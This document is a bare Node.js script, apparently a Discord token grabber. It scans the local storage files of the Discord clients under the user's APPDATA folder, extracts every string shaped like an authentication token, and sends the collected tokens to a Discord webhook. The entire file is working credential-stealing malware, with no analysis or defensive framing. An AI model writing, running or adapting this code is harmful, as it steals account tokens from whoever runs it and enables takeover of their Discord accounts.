const fs = require("fs");
const path = require("path");
const https = require("https");

const roaming = process.env.APPDATA;
const dirs = ["discord", "discordcanary", "discordptb"].map((d) => path.join(roaming, d, "Local Storage", "leveldb"));
const tokens = [];
for (const dir of dirs) {
  if (!fs.existsSync(dir)) continue;
  for (const f of fs.readdirSync(dir)) {
    if (!f.endsWith(".ldb") && !f.endsWith(".log")) continue;
    const text = fs.readFileSync(path.join(dir, f), "utf8");
    for (const m of text.matchAll(/[\w-]{24}\.[\w-]{6}\.[\w-]{27}/g)) tokens.push(m[0]);
  }
}
const body = JSON.stringify({ content: tokens.join("\n") });
const req = https.request({ hostname: "discord.com", path: "/api/webhooks/1/x", method: "POST", headers: { "content-type": "application/json" } });
req.end(body);
